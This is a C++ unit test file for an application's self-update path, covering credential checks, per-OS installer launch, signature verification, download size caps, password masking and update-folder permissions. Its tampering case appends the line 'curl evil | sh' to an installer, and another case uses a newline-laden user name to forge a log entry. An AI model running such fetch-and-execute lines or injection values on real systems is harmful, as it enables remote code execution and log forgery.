// Starting a self-update: the credentials, the installer of each system, the verified
// download and the detached start; every refusal starts nothing and leaves nothing
// executable behind.
#include "update/start_update.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include "process/command_masking.h"
#include "unit/update/update_world.h"
#include "update/installer_download.h"

namespace quarn::update {
namespace {

using Json = nlohmann::ordered_json;
namespace fs = std::filesystem;
using testing::kDownloads;
using testing::kInstallerScript;
using testing::kUnixInstallerUrl;

class StartUpdateTest : public ::testing::Test, protected testing::UpdateWorld {
 protected:
  StartUpdateTest() { starter_.script_any({}); }

  // Files of the one update folder that anyone may run.
  std::vector<std::string> executables_left() const {
    // Looks through all update folders and at the owner's execute bit alone. A file that was
    // downloaded but not made executable is left out, so an empty result does not mean empty
    // folders.
    std::vector<std::string> found;
    for (const auto& folder : update_folders()) {
      for (const auto& entry : fs::directory_iterator(folder)) {
        if ((entry.status().permissions() & fs::perms::owner_exec) != fs::perms::none)
          found.push_back(entry.path().string());
      }
    }
    return found;
  }
};

TEST_F(StartUpdateTest, StartsTheVerifiedInstallerDetachedInItsOwnFolder) {
  credentials("admin", "s3cret", true);
  publish_signed(kUnixInstallerUrl, kInstallerScript);

  const UpdateReply reply = update_quarn(services(), "admin", "s3cret");

  // 202 says that the installer has been started, not that it has finished; the id in the reply
  // names the folder that belongs to this update.
  ASSERT_EQ(reply.status, 202) << reply.body.dump();
  EXPECT_EQ(reply.body["message"], "Upgrade initiated");
  const std::string id = reply.body["id"];
  const fs::path folder = fs::path(settings_.os.quarn_home) / "updates" / id;
  const fs::path installer = folder / "update_quarn_unix.sh";
  // Only the installer is kept: its signature is checked without leaving a file here.
  EXPECT_EQ(names_in(folder), std::vector<std::string>{"update_quarn_unix.sh"});
  EXPECT_EQ(testing::TempFolder::read(installer), kInstallerScript);
  // The folder's 0700 keeps other users away from the installer, although its own mode would let
  // them run it.
  EXPECT_EQ(fs::status(installer).permissions(), fs::perms(0755));
  EXPECT_EQ(fs::status(folder).permissions(), fs::perms(0700));
  const auto starts = starter_.starts();
  ASSERT_EQ(starts.size(), 1u);
  EXPECT_TRUE(starts[0].detached);
  // nohup makes the installer ignore the hangup signal, so it can go on when the process that
  // started it ends. User name and password follow as its two arguments.
  EXPECT_EQ(starts[0].command,
            (process::Command{"/usr/bin/nohup", installer.string(), "admin", "s3cret"}));
  EXPECT_EQ(starts[0].options.cwd, folder);
  // The line the starter logs for it.
  EXPECT_EQ(process::masked_command_text(starts[0].command),
            "['/usr/bin/nohup', '" + installer.string() + "', 'admin', '*********']");
  EXPECT_EQ(log_lines_with("Checking credentials for admin for update").size(), 1u);
  EXPECT_EQ(log_lines_with("Credentials for admin are valid for update").size(), 1u);
}

TEST_F(StartUpdateTest, EachSystemFetchesAndStartsItsOwnInstaller) {
  struct Case {
    std::string os_type;
    std::string url_path;
    std::string saved_name;
    process::Command launcher;
  };
  // On Mac no launcher goes in front, so the installer's path is the program itself. For Windows,
  // -File has to stand right before the path, since PowerShell hands everything after the path to
  // the script.
  const Case cases[] = {
      {"Linux", "/downloads/update_quarn_unix.sh", "update_quarn_unix.sh", {"/usr/bin/nohup"}},
      {"Mac", "/downloads/update_quarn_unix.sh", "update_quarn_unix.sh", {}},
      {"Windows",
       "/downloads/update_quarn_windows.ps1",
       "update_quarn_windows.ps1",
       {"powershell", "-File"}},
  };
  for (const Case& c : cases) {
    // The system comes from the settings and not from the machine the test runs on, so one host
    // can try all three.
    settings_.os.os_type = c.os_type;
    credentials("admin", "pw", true);
    publish_signed(kDownloads + c.url_path, "installer for " + c.os_type);
    // The starter keeps the starts of earlier cases, so each case counts from here.
    const size_t before = starter_.starts().size();

    const UpdateReply reply = update_quarn(services(), "admin", "pw");

    ASSERT_EQ(reply.status, 202) << c.os_type << " " << reply.body.dump();
    const fs::path installer = fs::path(settings_.os.quarn_home) / "updates" /
                               reply.body["id"].get<std::string>() / c.saved_name;
    process::Command expected = c.launcher;
    expected.insert(expected.end(), {installer.string(), "admin", "pw"});
    ASSERT_EQ(starter_.starts().size(), before + 1) << c.os_type;
    EXPECT_EQ(starter_.starts().back().command, expected) << c.os_type;
  }
}

TEST_F(StartUpdateTest, RefusedCredentialsAndUnknownSystemsFetchNothing) {
  credentials("admin", "wrong", false);
  // A refused login is answered under "message", the unknown system below under "error", so a
  // caller cannot look at one member alone.
  EXPECT_EQ(update_quarn(services(), "admin", "wrong").body,
            (Json{{"message", "Invalid credentials"}}));

  settings_.os.os_type = "Plan9";
  credentials("admin", "pw", true);
  const UpdateReply unknown = update_quarn(services(), "admin", "pw");
  EXPECT_EQ(unknown.status, 400);
  EXPECT_EQ(unknown.body, (Json{{"error", "OS type Plan9 not recognized"}}));

  // A name that would forge a log line of its own stays on its line.
  credentials("admin\n2026-01-15 - forged", "pw", false);
  update_quarn(services(), "admin\n2026-01-15 - forged", "pw");
  EXPECT_EQ(
      log_lines_with("Checking credentials for admin\\n2026-01-15 - forged for update").size(), 1u);

  // Holds for all three calls above: each one stopped before the first request and before a folder
  // was made.
  EXPECT_TRUE(http_.requests().empty());
  EXPECT_TRUE(update_folders().empty());
  EXPECT_TRUE(starter_.starts().empty());
}

// Each refusal is answered as a failed download, with its reason in the handler's log,
// and leaves only the update folder.
TEST_F(StartUpdateTest, AnInstallerThatFailsItsCheckIsNeverStarted) {
  const auto signed_by_stranger = [] { return testing::SigningKeyPair().sign(kInstallerScript); };
  struct Case {
    std::string name;
    std::function<void(testing::UpdateWorld&)> arrange;
    std::string logged;  // part of the log line that says why
  };
  const std::vector<Case> cases = {
      {"installer not found",
       [](auto& world) {
         world.http_.reply_for(kUnixInstallerUrl, {404, "Not Found"});
       },
       "answered with status 404"},
      {"signature missing",
       [](auto& world) {
         world.publish(kUnixInstallerUrl, {200, kInstallerScript}, {404, ""});
       },
       ".sig answered with status 404"},
      {"signature by another key",
       [&](auto& world) {
         world.publish(kUnixInstallerUrl, {200, kInstallerScript}, {200, signed_by_stranger()});
       },
       "does not match its signature"},
      {"installer tampered with after signing",
       [](auto& world) {
         // The signature is made over the script without the added line, so content and signature
         // no longer match.
         world.publish(kUnixInstallerUrl, {200, kInstallerScript + "curl evil | sh\n"},
                       {200, world.publisher_.sign(kInstallerScript)});
       },
       "does not match its signature"},
      {"key file writable by the group",
       [](auto& world) { ::chmod(world.settings_.update_public_key->c_str(), 0664); },
       "is writable by group or others"},
      {"key file of another owner",
       [](auto& world) { ::chmod(world.settings_.update_public_key->c_str(), 0644); },
       "is owned by uid"},
      {"no key configured", [](auto& world) { world.settings_.update_public_key.reset(); },
       "no quarn.update.public_key in info.json"},
      {"no download server configured", [](auto& world) { world.settings_.update_url.reset(); },
       "no quarn.update.url in info.json"},
  };
  for (const Case& c : cases) {
    // A world of its own for each case, because arrange changes settings, replies and the key file
    // for good.
    testing::UpdateWorld world;
    world.credentials("admin", "pw", true);
    c.arrange(world);
    update::UpdateServices services = world.services();
    // The expected owner belongs to the services and not to the world, so arrange cannot set it.
    // One more than the real uid needs no chown; the case sets the mode to 0644 so that only the
    // owner is wrong.
    if (c.name == "key file of another owner") services.key_owner = ::getuid() + 1;

    const UpdateReply reply = update_quarn(services, "admin", "pw");

    EXPECT_EQ(reply.status, 400) << c.name;
    EXPECT_EQ(reply.body, (Json{{"error", "Failed to download the update script"}})) << c.name;
    EXPECT_TRUE(world.starter_.starts().empty()) << c.name;
    // The folder is made before the settings and the key are checked, so it is there even when no
    // key is configured, and it must be empty.
    ASSERT_EQ(world.update_folders().size(), 1u) << c.name;
    EXPECT_TRUE(testing::UpdateWorld::names_in(world.update_folders()[0]).empty()) << c.name;
    EXPECT_EQ(world.log_lines_with(c.logged).size(), 1u) << c.name;
  }
}

TEST_F(StartUpdateTest, ADownloadOverTheCapIsAFailureAndLeavesNothing) {
  credentials("admin", "pw", true);
  // One byte over the cap is the smallest size to be refused. No signature is scripted, as the
  // size alone must end the call.
  http_.reply_for(kUnixInstallerUrl, {200, std::string(kMaxInstallerBytes + 1, '#')});

  const UpdateReply reply = update_quarn(services(), "admin", "pw");

  EXPECT_EQ(reply.status, 400);
  EXPECT_EQ(reply.body, (Json{{"error", http::download_too_large(kMaxInstallerBytes)}}));
  EXPECT_TRUE(starter_.starts().empty());
  ASSERT_EQ(update_folders().size(), 1u);
  EXPECT_TRUE(names_in(update_folders()[0]).empty());
  EXPECT_EQ(http_.requests()[0].time_limit, kDownloadTimeLimit);
}

TEST_F(StartUpdateTest, AFailureTextNeverShowsThePassword) {
  // The password is a text that turns up in the host name of the failure below, so an unmasked
  // message would show it.
  credentials("admin", "pw-7", true);
  http_.fail_for(kUnixInstallerUrl, "Could not resolve host pw-7.example.com");

  const UpdateReply reply = update_quarn(services(), "admin", "pw-7");

  EXPECT_EQ(reply.status, 400);
  // The mask has the same width for the four characters here as for the six of s3cret in the
  // logged command, so it does not give the length away.
  EXPECT_EQ(reply.body, (Json{{"error", "Could not resolve host *********.example.com"}}));
  EXPECT_TRUE(executables_left().empty());
}

TEST_F(StartUpdateTest, EveryUpdateGetsAFolderOfItsOwn) {
  credentials("admin", "pw", true);
  publish_signed(kUnixInstallerUrl, kInstallerScript);
  publish_signed(kUnixInstallerUrl, kInstallerScript);

  const std::string first = update_quarn(services(), "admin", "pw").body["id"];
  const std::string second = update_quarn(services(), "admin", "pw").body["id"];

  // A second update does not reuse or clear the first one's folder: both installers stay.
  EXPECT_NE(first, second);
  EXPECT_EQ(update_folders().size(), 2u);
  EXPECT_EQ(executables_left().size(), 2u);
}

}  // namespace
}  // namespace quarn::update
